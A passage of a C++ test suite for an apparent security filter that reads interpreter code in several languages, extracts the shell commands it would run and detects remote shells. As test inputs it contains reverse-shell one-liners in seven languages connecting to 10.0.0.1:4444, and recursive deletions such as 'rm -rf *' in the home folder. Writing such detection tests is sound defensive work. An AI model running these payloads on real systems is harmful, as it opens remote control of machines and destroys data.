      {"php", "$pdo->exec('CREATE TABLE t (a)'); $statement->execute();"},
      {"lua", "local t = {}; t.exec = 1; print(t.exec)"},
      {"awk", "BEGIN { FS = \":\" } { sum += $3 } END { print sum }"},
      {"gawk", "/system/ { n++ } END { print n }"},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    EXPECT_TRUE(reading.commands.empty()) << c.program << ": " << c.code << "\n  read: " << describe(reading);
    EXPECT_FALSE(reading.unknown) << c.program << ": " << c.code << "\n  read: " << describe(reading);
  }
}

// A part the filter could not read ("\x01", a value the text does not show
// spliced into the code) stays unknown wherever it goes: a target is
// written as an expansion the filter does not follow (never as the home
// folder, even with no home given), and where a statement begins it makes
// the code unknown. As an operand or data it changes nothing.
TEST(InterpreterCodeTest, PartsTheTextDoesNotShowStayUnknown) {
  for (std::string_view home : {std::string_view(), kHome}) {
    auto removes = read_code("python3", "import shutil; shutil.rmtree('\x01')", {home, {}});
    ASSERT_TRUE(removes);
    EXPECT_EQ(removes->commands, std::vector<std::string>{"rm -r ''\"${!__unknown_value}\"''"}) << home;
    auto runs = read_code("python3", "import os; os.system('ls \x01/x')", {home, {}});
    ASSERT_TRUE(runs);
    EXPECT_EQ(runs->commands, std::vector<std::string>{"ls ${!__unknown_value}/x"}) << home;
  }
  struct Case {
    const char* program;
    const char* code;
    bool unknown;
  };
  const std::vector<Case> cases = {
      {"python3", "\x01;", true},
      {"python3", " \x01", true},
      {"python3", "\x01\x01", true},
      {"python3", "import os\n\x01", true},
      {"perl", "\x01;", true},
      {"node", "x = 1; \x01", true},
      {"awk", "BEGIN{\x01}", true},
      {"python3", "print('\x01')", false},
      {"python3", "print(\x01 + 1)", false},
      {"awk", "{print $\x01}", false},
      {"awk", "/\x01/ {print}", false},
      {"perl", "print '\x01'", false},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    EXPECT_EQ(reading.unknown, c.unknown) << c.program << ": " << c.code;
    EXPECT_TRUE(reading.commands.empty()) << c.program << ": " << describe(reading);
  }
}

// Code that opens a network connection and runs commands serves a remote
// shell; either alone does not.
TEST(InterpreterCodeTest, TellsRemoteShells) {
  struct Case {
    const char* program;
    const char* code;
    bool remote;
  };
  const std::vector<Case> cases = {
      {"python3",
       "import socket,os,pty;s=socket.socket();s.connect(('10.0.0.1',4444));"
       "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn('/bin/sh')",
       true},
      {"perl",
       "use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname('tcp'));connect(S,$a);"
       "open(STDIN,'>&S');exec('/bin/sh -i');",
       true},
      {"node",
       "const net = require('net'), cp = require('child_process'); const sh = cp.spawn('/bin/sh', []); "
       "const c = new net.Socket(); c.connect(4444, '10.0.0.1', () => { c.pipe(sh.stdin); });",
       true},
      {"ruby", "require 'socket'; s = TCPSocket.new('10.0.0.1', 4444); exec('/bin/sh -i <&3 >&3 2>&3')",
       true},
      {"php", "$s = fsockopen('10.0.0.1', 4444); exec('/bin/sh -i <&3 >&3 2>&3');", true},
      {"tclsh", "set s [socket 10.0.0.1 4444]; while 1 { set c [gets $s]; puts $s [exec sh -c $c] }", true},
      {"gawk",
       "BEGIN { s = \"/inet/tcp/0/10.0.0.1/4444\"; while ((s |& getline c) > 0) "
       "{ while ((c | getline o) > 0) print o |& s; close(c) } }",
       true},
      {"python3", "import socket; s = socket.create_connection(('example.org', 80)); s.send(b'x')", false},
      {"python3", "import subprocess; subprocess.run(['ls'])", false},
      {"python3", "import socket, subprocess; print(socket.gethostname()); subprocess.run(['git', 'status'])",
       false},
      {"node",
       "const mysql = require('mysql'); mysql.createConnection({}); require('child_process').execSync('ls')",
       false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(read(c.program, c.code).remote_shell, c.remote) << c.program << ": " << c.code;
  }
}

// A change of the working folder applies to the commands: relative targets
// point there.
TEST(InterpreterCodeTest, CommandsRunInTheFolderTheCodeChangesTo) {
  EXPECT_EQ(read("python3", "import os; os.chdir(os.path.expanduser('~')); os.system('rm -rf *')").commands,
            std::vector<std::string>{"cd '/home/alice' && rm -rf *"});
  EXPECT_EQ(read("ruby", "Dir.chdir(Dir.home); system('rm -rf *')").commands,
            std::vector<std::string>{"cd '/home/alice' && rm -rf *"});
  EXPECT_EQ(read("tclsh", "cd; exec rm -rf x").commands,
            std::vector<std::string>{"cd '/home/alice' && 'rm' '-rf' 'x'"});
  EXPECT_TRUE(
      read("node", "process.chdir(process.argv[2]); require('fs').rmSync('x', {recursive: true})").unknown);
  // Only a change of folder: nothing to ask about.
  EXPECT_FALSE(read("python3", "import os; os.chdir(input()); print(os.listdir())").unknown);
  // The folder one call gives what it starts.
  EXPECT_EQ(read("python3",
                 "import subprocess, os\nsubprocess.run('rm -rf *', shell=True, cwd=os.path.expanduser('~'))")
                .commands,
            std::vector<std::string>{"cd '/home/alice' && rm -rf *"});
  EXPECT_EQ(
      read("node", "require('child_process').execSync('rm -rf *', {cwd: require('os').homedir()})").commands,
      std::vector<std::string>{"cd '/home/alice' && rm -rf *"});
  EXPECT_EQ(read("ruby", "system('rm -rf *', chdir: Dir.home); system('ls')").commands,
            (std::vector<std::string>{"cd '/home/alice' && rm -rf *", "ls"}));
  EXPECT_TRUE(read("python3", "import subprocess; subprocess.run(['ls'], cwd=somewhere)").unknown);
}

// Large, deep and garbled code is read within bounds: too large or too
// deep is unknown, and values that grow without end stop.
TEST(InterpreterCodeTest, BoundsItsWork) {
  const std::string large(kMaxCodeForTest + 1, ' ');
  EXPECT_TRUE(read("python3", large).unknown);
  EXPECT_TRUE(read("python3", std::string(5000, '(') + "1" + std::string(5000, ')')).unknown);
  std::string nested = "exec rm -rf ~";
  for (int i = 0; i < 2000; ++i) nested = "if 1 {" + nested + "}";
  EXPECT_TRUE(read("tclsh", nested).unknown);
  std::string substitutions = "exec rm -rf ";
  for (int i = 0; i < 20000; ++i) substitutions += "[file join ";
  substitutions += "x" + std::string(20000, ']');
  EXPECT_TRUE(read("tclsh", substitutions).unknown);
  // Each name twice as long as the one before it.
  std::string doubling = "import os\na0 = 'xxxxxxxx'\n";
  for (int i = 1; i < 40; ++i) {
    doubling +=
        "a" + std::to_string(i) + " = a" + std::to_string(i - 1) + " + a" + std::to_string(i - 1) + "\n";
  }
  doubling += "os.system(a39)\n";
  EXPECT_TRUE(read("python3", doubling).unknown);
  // A megabyte of everyday code is read in full.
  std::string everyday;
  while (everyday.size() < 900 * 1024) everyday += "x = compute(1, 'a', [2, 3]) + y  # note\n";
  EXPECT_FALSE(read("python3", everyday).unknown);
  // Garbled text of every language ends (and says what it can).
  std::string garbled;
  unsigned state = 12345;
  for (int i = 0; i < 200'000; ++i) {
    state = state * 1103515245 + 12345;
    garbled.push_back("({[]})'\"`$@%#\\/;,.=|&<>~ \nqxsysemo"[(state >> 16) % 34]);
  }
  for (const char* program : {"python3", "perl", "node", "ruby", "php", "tclsh", "lua", "awk"}) {
    (void)read(program, garbled);
  }
}

// The first of the usual program folders that holds `name`.
std::optional<std::string> find_program(std::string_view name) {
  for (const char* folder : {"/usr/local/bin", "/usr/bin", "/bin"}) {
    std::string path = std::string(folder) + "/" + std::string(name);
    if (::access(path.c_str(), X_OK) == 0) return path;
  }
  return std::nullopt;
}


// The commands read from code do what the code does: the interpreter run on
// code whose calls print their arguments writes what sh writes running the
// commands read from it (escapes, concatenation, interpolation, the home).
TEST(InterpreterCodeTest, CommandsDoWhatTheRealInterpreterDoes) {
  std::string pattern = (std::filesystem::temp_directory_path() / "interp-home-XXXXXX").string();
  ASSERT_NE(::mkdtemp(pattern.data()), nullptr);
  const std::string home = pattern;
  struct Case {
    const char* program;  // as the filter names it
    const char* binary;   // the interpreter to run
    std::vector<std::string> options;
    const char* code;
    std::map<std::string, std::string, std::less<>> variables = {};
  };
  const std::vector<Case> cases = {
      {"python3",
       "python3",
       {"-c"},
       R"(import subprocess, os; subprocess.run(["printf", "[%s]", "a b", os.path.expanduser("~") + "/x", 'it' "'s"]))"},
      {"python3", "python3", {"-c"}, R"(import os; os.system("printf '[%s]' \x61\u0062 ~/d"))"},
      {"python3",
       "python3",
       {"-c"},
       "import os\nh = os.environ['HOME']\nos.system(f\"printf '[%s]' {h}/x '{{y}}'\")"},
      {"python3",
       "python3",
       {"-c"},
       R"(import subprocess; subprocess.run(['printf', '[%s]', r'\n', '\t|']))"},
      {"python3",
       "python3",
       {"-c"},
       "import subprocess\nfrom pathlib import Path\n"
       "subprocess.run(['printf', '[%s]', str(Path.home() / 'p'), '''t\nq'''])"},
      {"perl", "perl", {"-e"}, R"(system("printf", "[%s]", "$ENV{HOME}/a", 'b\n', "c\tx\x41");)"},
      {"python3", "python3", {"-c"}, R"(import os; os.system("printf '[%s]' a\db \e\x41"))"},
      {"ruby", "ruby", {"-e"}, R"(system("printf '[%s]'\sx"))"},
      {"php", "php", {"-r"}, R"(passthru("printf '[%s]' 'a\'b' \d");)"},
      {"perl", "perl", {"-e"}, R"(my @c = ("printf", "[%s]", qw(a b)); system(@c);)"},
      {"perl", "perl", {"-e"}, R"(my $h = $ENV{HOME}; print qx{printf '[%s]' ${h}/q};)"},
      {"perl", "perl", {"-e"}, "system <<\"EOT\";\nprintf '[%s]' $ENV{HOME} \\x42\nEOT\n"},
      {"node",
       "node",
       {"-e"},
       "require('child_process').execFileSync('printf', ['[%s]', `${require('os').homedir()}/n`, 'a\\x41'], "
       "{stdio: 'inherit'})"},
      {"node",
       "node",
       {"-e"},
       "const { execSync } = require('child_process'); "
       "execSync(\"printf '[%s]' \" + process.env.HOME + '/m \\u0043', {stdio: 'inherit'})"},
      {"tclsh",
       "tclsh",
       {},
       "puts -nonewline [exec printf {[%s]} $env(HOME) \"a\\tb\" [file join $env(HOME) j]]"},
      {"tclsh", "tclsh", {}, "set c {printf {[%s]} x}; puts -nonewline [eval exec $c]"},
      {"awk", "mawk", {}, R"(BEGIN { system("printf '[%s]' " ENVIRON["HOME"] "/w \\101") })"},
      {"awk", "mawk", {}, R"(BEGIN { system(c " " d) })", {{"c", "printf '[%s]'"}, {"d", "a\\tb"}}},
      {"ruby", "ruby", {"-e"}, R"(system("printf", "[%s]", "#{Dir.home}/r", 'x\n'))"},
      {"php", "php", {"-r"}, R"(passthru("printf '[%s]' " . getenv("HOME") . "/h");)"},
      {"lua", "lua", {"-e"}, R"(os.execute("printf '[%s]' " .. os.getenv("HOME") .. "/l \65"))"},
  };
  int compared = 0;
  for (const auto& c : cases) {
    auto binary = find_program(c.binary);
    if (!binary) continue;  // not on this machine
    CodeContext context{home, c.variables};
    auto reading = read_code(c.program, c.code, context);
    ASSERT_TRUE(reading) << c.code;
    EXPECT_FALSE(reading->unknown) << c.code << "\n  read: " << describe(*reading);
    std::string read_output;
    for (const auto& command : reading->commands) {
      read_output += output_of("/bin/sh", {"-c", command}, home).value_or("(failed)");
    }
    std::vector<std::string> args = c.options;
    for (const auto& [name, value] : c.variables) {
      args.push_back("-v");
      args.push_back(name + "=" + value);
    }
    if (std::string_view(c.binary) == "tclsh") {
      // tclsh reads its script from a file.
      const std::string script = home + "/script.tcl";
      FILE* file = std::fopen(script.c_str(), "w");
      ASSERT_NE(file, nullptr);
      std::fputs(c.code, file);
      std::fclose(file);
      args.push_back(script);
    } else {
      args.push_back(c.code);
    }
    auto real_output = output_of(*binary, args, home);
    ASSERT_TRUE(real_output) << c.code;
    EXPECT_EQ(read_output, *real_output) << c.program << ": " << c.code << "\n  read: " << describe(*reading);
    ++compared;
  }
  EXPECT_GE(compared, 5);
  std::filesystem::remove_all(home);
}

}  // namespace
}  // namespace torvik::tools::security
